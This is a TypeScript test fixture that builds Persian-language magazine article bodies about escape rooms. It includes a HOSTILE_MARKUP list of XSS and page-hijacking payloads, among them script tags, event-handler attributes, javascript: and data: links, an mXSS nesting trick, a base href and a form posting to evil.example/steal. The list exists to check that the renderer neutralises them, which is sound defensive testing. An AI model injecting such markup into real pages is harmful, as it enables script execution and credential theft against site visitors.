import { ARTICLE_AUDIO, ARTICLE_PHOTO } from '../article_media';
import { IMAGES, SITE } from './venue_cards';

/*
 * The bodies of the fixture's articles, as the site's editor writes them: headings, paragraphs, lists,
 * tables, quotes, pictures, sound, video and embedded players. The guide to a first escape room holds
 * every kind of piece, links of every kind and the markup a hostile editor could slip in; the long read
 * on light and sound is the largest body (over 100 000 characters); the others are short.
 */

/** The embedded player the fixture serves itself (framed when the app's own origin is a frame host). */
export const FRAME_PLAYER = '/fixture/embed/player.html';
/** A player on a host that no setting lists: shown as a card that opens it outside. */
export const UNLISTED_FRAME = 'https://www.outside-player.example/embed/escape-trailer';
/** The outside site an article links to. */
export const OUTSIDE_LINK = 'https://fa.wikipedia.org/wiki/%D8%A7%D8%AA%D8%A7%D9%82_%D9%81%D8%B1%D8%A7%D8%B1';
/** A picture that the fixture does not have (its request answers 404). */
export const MISSING_PICTURE = '/fixture/images/missing-article-photo.jpg';
/** The stream of the article's video. */
export const ARTICLE_VIDEO = '/fixture/videos/article-guide/index.m3u8';

/** What a hostile editor could slip into a body; none of it may run, navigate or cover the page. */
export const HOSTILE_MARKUP = [
  '<script>window.__kvxHostile = "script"; alert("script");</script>',
  '<img src="/fixture/images/none.png" onerror="window.__kvxHostile = \'onerror\'; alert(\'onerror\')" alt="">',
  '<p onclick="window.__kvxHostile = \'onclick\'">یک بند با رویداد کلیک.</p>',
  "<p><a href=\"javascript:window.__kvxHostile='link';alert('link')\" data-hostile-link>یک پیوند ناامن</a></p>",
  '<a href="data:text/html,<script>alert(1)</script>">پیوند داده</a>',
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#dc3545" data-hostile-cover></div>',
  '<style>body { display: none !important; }</style>',
  '<meta http-equiv="refresh" content="0;url=/?left-by-meta">',
  '<base href="https://evil.example/">',
  '<svg width="1" height="1" onload="window.__kvxHostile = \'svg\'"><circle r="1"/></svg>',
  '<iframe srcdoc="<script>parent.__kvxHostile = \'srcdoc\'</script>"></iframe>',
  '<form action="https://evil.example/steal"><input name="q" value="x"><button>ارسال</button></form>',
  '<object data="/fixture/embed/player.html"></object>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__kvxHostile=\'mxss\'"></style></mglyph></table></mtext></math>',
].join('\n');

/** The guide to a first escape room: every kind of piece of an article body. */
export function guideBody(slug: string): string {
  const own = `${SITE}/mag/${slug}`;
  return [
    `<p>رفتن به <strong>اولین اتاق فرار</strong> هیجان خودش را دارد؛ شصت دقیقه وقت دارید تا با هم‌تیمی‌هایتان معماها را حل کنید و راه خروج را پیدا کنید. در این مطلب <em>ده نکته</em> را گفته‌ایم که کمک می‌کند از همان بار اول لذت ببرید. اگر دنبال معماهای مکانیکی هستید، <a href="${SITE}/mag/puzzles-and-locks">راهنمای قفل و کلید</a> را هم بخوانید.</p>`,
    '<p>فهرست: <a href="#tips">ده نکته</a> · <a href="' + own + '#table">سطح‌های سختی</a></p>',
    '<h2 id="tips">پیش از رفتن</h2>',
    '<ol>',
    '<li>بازی را با گروهی دو تا پنج نفره رزرو کنید؛ برای بار اول، گروه کوچک‌تر بهتر است.</li>',
    '<li>ده دقیقه زودتر برسید تا توضیح قوانین را با آرامش بشنوید.</li>',
    '<li>لباس راحت بپوشید؛ گاهی باید خم شوید یا از جایی بالا بروید.</li>',
    '<li>تلفن همراه را کنار بگذارید؛ در بیشتر اتاق‌ها اجازه استفاده از آن را ندارید.</li>',
    '</ol>',
    `<figure><img src="${ARTICLE_PHOTO}" alt="در یک اتاق فرار" width="640" height="360"><figcaption>نور کم و یک در قفل: آغاز هر ماجرا.</figcaption></figure>`,
    '<h2>در اتاق</h2>',
    '<ul>',
    '<li>هر سرنخ را با <span style="color:#dece9c;font-weight:700">همه</span> در میان بگذارید.</li>',
    '<li>اشیای پیدا شده را یک جا جمع کنید تا گم نشوند.</li>',
    '<li>اگر گیر کردید، از راهنما کمک بگیرید؛ <a href="' +
      SITE +
      '/mag/hints-or-not">راهنمایی گرفتن</a> عیب نیست.</li>',
    '</ul>',
    HOSTILE_MARKUP,
    '<h3 id="table">سطح‌های سختی</h3>',
    '<table><thead><tr><th>سطح</th><th>زمان</th><th>مناسب برای</th></tr></thead><tbody>',
    '<tr><td>آسان</td><td>۶۰ دقیقه</td><td>بار اول</td></tr>',
    '<tr><td>متوسط</td><td>۷۵ دقیقه</td><td>گروه‌های آشنا با بازی</td></tr>',
    '<tr><td>سخت</td><td>۹۰ دقیقه</td><td>بازیکنان باتجربه</td></tr>',
    '</tbody></table>',
    '<blockquote><p>«بهترین تیم‌ها آن‌هایی نیستند که همه چیز را می‌دانند؛ آن‌هایی‌اند که با هم حرف می‌زنند.»</p><p>— یکی از طراحان اتاق فرار</p></blockquote>',
    `<p><img src="${IMAGES}/mag-3.svg" alt="طرحی از یک معما" width="600" height="340"></p>`,
    `<p><img src="${MISSING_PICTURE}" alt="تصویری که نمی‌رسد" width="600" height="340"></p>`,
    '<h2>گوش کنید</h2>',
    '<p>صدای زنگی که در پایان بازی می‌شنوید:</p>',
    `<audio controls src="${ARTICLE_AUDIO}"></audio>`,
    '<h2>ویدیو</h2>',
    `<video controls width="640" height="360" poster="${IMAGES}/mag-2.svg"><source src="${ARTICLE_VIDEO}" type="application/x-mpegURL"></video>`,
    '<h2>تریلرها</h2>',
    `<iframe src="${FRAME_PLAYER}" width="560" height="315" title="پخش‌کننده نمونه" allowfullscreen></iframe>`,
    `<iframe src="${UNLISTED_FRAME}" width="560" height="315" title="تریلر"></iframe>`,
    '<h2>کجا بازی کنیم؟</h2>',
    `<p>برای شروع، <a href="${SITE}/fun/101/escape-room/tehran">عمارت متروکه</a> انتخاب خوبی است. درباره تاریخچه این بازی‌ها در <a href="${OUTSIDE_LINK}">ویکی‌پدیا</a> بخوانید.</p>`,
    '<p>و در پایان، از بازی لذت ببرید!</p>',
  ].join('\n');
}

const LONG_SECTIONS = [
  'نور اتاق',
  'صدا و موسیقی',
  'سکوت',
  'رنگ‌ها',
  'سایه‌ها',
  'جلوه‌های ویژه',
  'ریتم بازی',
  'فضای ترس',
];

/** One section of the long read: a heading, paragraphs, a list, a table, a picture and a quote. */
function longSection(index: number): string {
  const topic = LONG_SECTIONS[index % LONG_SECTIONS.length]!;
  const n = index + 1;
  const picture = `${IMAGES}/mag-${(index % 9) + 1}.svg`;
  const paragraph = (k: number) =>
    `<p>بخش ${n}، بند ${k}: طراحان اتاق فرار با <strong>${topic}</strong> حال و هوای بازی را می‌سازند. یک چراغ که آرام خاموش می‌شود، صدای قدم‌هایی که از پشت دیوار می‌آید یا رنگی که ناگهان تغییر می‌کند، همه به بازیکن می‌گویند که چیزی در حال رخ دادن است. وقتی این نشانه‌ها با معماها هماهنگ باشند، بازیکنان بی‌آن‌که بدانند، راه درست را دنبال می‌کنند و از کشف هر سرنخ لذت می‌برند.</p>`;
  return [
    `<h2>${n}. ${topic}</h2>`,
    paragraph(1),
    paragraph(2),
    '<ul>',
    `<li>نکته اول درباره ${topic}: کم اما به‌جا.</li>`,
    `<li>نکته دوم درباره ${topic}: هماهنگ با داستان.</li>`,
    `<li>نکته سوم درباره ${topic}: آزموده روی بازیکنان تازه‌کار.</li>`,
    '</ul>',
    paragraph(3),
    `<table><tbody><tr><th>ابزار</th><th>هزینه</th><th>اثر</th></tr><tr><td>چراغ هوشمند</td><td>کم</td><td>زیاد</td></tr><tr><td>بلندگوی پنهان</td><td>متوسط</td><td>زیاد</td></tr></tbody></table>`,
    `<figure><img src="${picture}" alt="${topic}" width="600" height="340"><figcaption>${topic} در یکی از اتاق‌ها</figcaption></figure>`,
    `<blockquote><p>«${topic} را نباید دید؛ باید حس کرد.»</p></blockquote>`,
    paragraph(4),
  ].join('\n');
}

/** The long read: more than 100 000 characters of sections. */
export function longBody(): string {
  const sections: string[] = [
    '<p>این مطلب بلند درباره نور و صدا در طراحی اتاق‌های فرار است و بخش به بخش پیش می‌رود.</p>',
  ];
  for (let index = 0; sections.join('\n').length < 105_000; index++) sections.push(longSection(index));
  return sections.join('\n');
}
